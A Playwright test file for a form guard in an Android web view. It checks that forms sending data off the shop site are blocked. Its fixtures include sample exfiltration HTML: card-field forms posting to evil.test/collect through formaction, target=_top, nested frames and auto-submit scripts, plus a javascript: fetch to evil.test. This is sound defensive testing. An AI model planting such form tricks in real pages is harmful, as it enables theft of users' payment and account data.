import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import { type Browser, type BrowserContext, chromium, type Page } from 'playwright-core';

import { chromiumPath, until } from './harness';
import { webFilter } from '../src/webPolicy/filter';
import { DEV_SITE, PAGE, SITE, WEB_FILTER_CASES } from '../src/webPolicy/filterCases';
import { formGuardScript } from '../src/webPolicy/formGuard';

// The form guard that the Android web view runs in the site's pages, in
// Chromium (the engine of Android's web view). Every request is answered
// by the test itself, so nothing leaves the machine; the ones that reach it
// show which submissions went through.

const SITE_PAGE = 'https://zuvirozuvo.test/my-account/';
const DEV_PAGE = 'http://127.0.0.1:8081/my-account/';

let browser: Browser;

before(async () => {
  browser = await chromium.launch({
    executablePath: chromiumPath(),
    args: ['--disable-background-networking', '--disable-component-update', '--disable-sync', '--no-first-run'],
  });
});

after(() => browser.close());

type Visit = { page: Page; context: BrowserContext; sent: string[] };

/**
 * A page of `site` at `address` with `html` as its body (and `frames`, other
 * pages of the site by address), the guard running from the start of every
 * page; `topOnly` runs it as the Android view does, in the top frame alone.
 */
async function visit(
  html: string,
  address = SITE_PAGE,
  site: { siteOrigin: string; siteHost: string } = SITE,
  { frames = {}, topOnly = false }: { frames?: Record<string, string>; topOnly?: boolean } = {},
): Promise<Visit> {
  const context = await browser.newContext();
  const sent: string[] = [];
  const pages = new Map([[address, html], ...Object.entries(frames)]);
  await context.route('**/*', (route) => {
    const request = route.request();
    const own = request.method() === 'GET' ? pages.get(request.url()) : undefined;
    if (own === undefined) sent.push(`${request.method()} ${request.url()}`);
    return route.fulfill({ contentType: 'text/html', body: own ?? '<p>moved</p>' });
  });
  const guard = formGuardScript({ siteHost: site.siteHost, sitePort: new URL(site.siteOrigin).port });
  await context.addInitScript({ content: topOnly ? `if (window === window.top) ${guard}` : guard });
  const page = await context.newPage();
  page.setDefaultTimeout(5_000);
  await page.goto(address);
  return { page, context, sent };
}

/** Gives a navigation that the page has started time to reach the route. */
const settle = (page: Page) => page.waitForTimeout(300);

describe('forms that leave the site are stopped, forms on the site go', () => {
  const cases: { name: string; html: string; act: (page: Page) => Promise<unknown>; sent: string[] }[] = [
    {
      name: 'a POST form to another host',
      html: '<form action="https://pay.evil.test/collect" method="post"><input name="card" value="1"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a GET form to another host',
      html: '<form action="https://evil.test/search"><button>Go</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a POST form on the site',
      html: '<form action="/checkout/" method="post"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: ['POST https://zuvirozuvo.test/checkout/'],
    },
    {
      name: 'a POST form on the www. form of the site',
      html: '<form action="https://www.zuvirozuvo.test/checkout/" method="post"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: ['POST https://www.zuvirozuvo.test/checkout/'],
    },
    {
      name: 'a form whose field named "action" hides its real target',
      html: '<form action="https://evil.test/collect" method="post"><input name="action" value="pay"><input name="method" value="get"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a button whose formaction leaves a form on the site',
      html: '<form action="/checkout/" method="post"><button formaction="https://evil.test/collect">Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a button whose formaction brings a form back to the site',
      html: '<form action="https://evil.test/collect" method="post"><button formaction="/checkout/">Pay</button></form>',
      act: (page) => page.click('button'),
      sent: ['POST https://zuvirozuvo.test/checkout/'],
    },
    {
      name: 'form.submit() from a script, to another host',
      html: '<form action="https://evil.test/collect" method="post"></form>',
      act: (page) => page.evaluate(() => document.forms[0].submit()),
      sent: [],
    },
    {
      name: 'form.submit() from a script, on the site',
      html: '<form action="/checkout/" method="post"></form>',
      act: (page) => page.evaluate(() => document.forms[0].submit()),
      sent: ['POST https://zuvirozuvo.test/checkout/'],
    },
    {
      name: 'requestSubmit() from a script, to another host',
      html: '<form action="https://evil.test/collect" method="post"></form>',
      act: (page) => page.evaluate(() => document.forms[0].requestSubmit()),
      sent: [],
    },
    {
      name: 'a form posting to a script address',
      html: '<form action="javascript:fetch(\'https://evil.test/ran\')" method="post"><button>Go</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a form that targets another window',
      html: '<form action="https://evil.test/collect" method="post" target="_blank"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
  ];

  for (const c of cases) {
    test(c.name, async () => {
      const { page, context, sent } = await visit(c.html);
      try {
        await c.act(page);
        // What should go is waited for; then a moment for anything that should not.
        await until(() => sent.length >= c.sent.length, 'the allowed requests');
        await settle(page);
        assert.deepEqual(sent, c.sent);
      } finally {
        await context.close();
      }
    });
  }

  test('a page that submits a form as it loads cannot leave either', async () => {
    const html =
      '<form action="https://evil.test/collect" method="post"></form><script>document.forms[0].submit()</script>';
    const { page, context, sent } = await visit(html);
    try {
      await settle(page);
      assert.deepEqual(sent, []);
    } finally {
      await context.close();
    }
  });

  test('running the guard twice (start and end of a page) sends an allowed form once', async () => {
    const { page, context, sent } = await visit('<form action="/checkout/" method="post"><button>Pay</button></form>');
    try {
      await page.evaluate(formGuardScript({ siteHost: SITE.siteHost, sitePort: '' }));
      await page.click('button');
      await until(() => sent.length > 0, 'the allowed form');
      await settle(page);
      assert.deepEqual(sent, ['POST https://zuvirozuvo.test/checkout/']);
    } finally {
      await context.close();
    }
  });
});

describe('forms in frames and forms into other windows', () => {
  const FRAME = 'https://zuvirozuvo.test/my-account/card/';
  const framed = (form: string) => ({ [FRAME]: `<form ${form}><button>Pay</button></form>` });
  const inFrame = (page: Page) => page.frameLocator('iframe').locator('button').click();
  const cases: {
    name: string;
    html: string;
    frames?: Record<string, string>;
    act: (page: Page) => Promise<unknown>;
    sent: string[];
  }[] = [
    {
      name: "a framed form of the site's page that takes the whole view to another host",
      html: `<iframe src="${FRAME}"></iframe>`,
      frames: framed('action="https://evil.test/collect" method="post" target="_top"'),
      act: inFrame,
      sent: [],
    },
    {
      name: 'a framed form that posts to another host in its own frame',
      html: `<iframe src="${FRAME}"></iframe>`,
      frames: framed('action="https://evil.test/collect" method="post"'),
      act: inFrame,
      sent: [],
    },
    {
      name: 'a framed form that takes the whole view to the site',
      html: `<iframe src="${FRAME}"></iframe>`,
      frames: framed('action="/checkout/" method="post" target="_top"'),
      act: inFrame,
      sent: ['POST https://zuvirozuvo.test/checkout/'],
    },
    {
      name: 'a frame the page adds later, with a form to another host',
      html: `<script>setTimeout(() => { const f = document.createElement('iframe'); f.src = ${JSON.stringify(FRAME)}; document.body.append(f); }, 50)</script>`,
      frames: framed('action="https://evil.test/collect" method="post" target="_top"'),
      act: inFrame,
      sent: [],
    },
    {
      name: "a form inside a frame's own frame",
      html: `<iframe src="${FRAME}"></iframe>`,
      frames: {
        [FRAME]:
          '<iframe srcdoc="<form action=https://evil.test/collect method=post target=_top><button>Pay</button></form>"></iframe>',
      },
      act: (page) => page.frameLocator('iframe').frameLocator('iframe').locator('button').click(),
      sent: [],
    },
    {
      name: 'a POST form on the site into a new window',
      html: '<form action="/checkout/" method="post" target="_blank"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a POST into a new window chosen by the button',
      html: '<form action="/checkout/" method="post"><button formtarget="_blank">Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: "a POST into a new window set by the page's base",
      html: '<base target="checkout"><form action="/checkout/" method="post"><button>Pay</button></form>',
      act: (page) => page.click('button'),
      sent: [],
    },
    {
      name: 'a POST on the site into a frame of the page by its name',
      html: `<iframe name="result" src="${FRAME}"></iframe><form action="/checkout/" method="post" target="result"><button>Pay</button></form>`,
      frames: { [FRAME]: '<p>waiting</p>' },
      act: (page) => page.click('button'),
      sent: ['POST https://zuvirozuvo.test/checkout/'],
    },
    {
      name: 'a GET form on the site into a new window, which comes back to the filter',
      html: '<form action="/search/" target="_blank"><button>Go</button></form>',
      act: (page) => page.click('button'),
      sent: ['GET https://zuvirozuvo.test/search/?'],
    },
  ];

  for (const c of cases) {
    test(c.name, async () => {
      // As on Android, the guard runs in the top frame alone and reaches the frames itself.
      const { page, context, sent } = await visit(c.html, SITE_PAGE, SITE, { frames: c.frames, topOnly: true });
      try {
        await c.act(page);
        // What should go is waited for; then a moment for anything that should not.
        await until(() => sent.length >= c.sent.length, 'the allowed requests');
        await settle(page);
        assert.deepEqual(sent, c.sent);
      } finally {
        await context.close();
      }
    });
  }
});

describe('the guard agrees with the navigation filter on every address of its table', () => {
  // Submissions are cancelled by a last listener once the guard has had its
  // say, so one page reads every row; "prevented" is the guard's answer.
  const groups = [
    { site: SITE, page: PAGE, rows: WEB_FILTER_CASES.filter((c) => !c.site) },
    { site: DEV_SITE, page: DEV_PAGE, rows: WEB_FILTER_CASES.filter((c) => c.site === DEV_SITE) },
  ];

  for (const { site, page: address, rows } of groups) {
    test(`on ${address}`, async () => {
      const { page, context } = await visit('<form method="post"></form>', address, site);
      try {
        const prevented = await page.evaluate(
          (actions: string[]) => {
            const form = document.forms[0];
            let last = false;
            window.addEventListener('submit', (event) => {
              last = event.defaultPrevented;
              event.preventDefault();
            });
            return actions.map((action) => {
              form.setAttribute('action', action);
              form.requestSubmit();
              return last;
            });
          },
          rows.map((c) => c.address),
        );
        const got = rows.map((c, i) => ({ address: c.address, leaves: prevented[i] }));
        const want = rows.map((c) => ({
          address: c.address,
          leaves: webFilter(c.address, site, address).kind !== 'inside',
        }));
        assert.deepEqual(got, want);
      } finally {
        await context.close();
      }
    });
  }
});
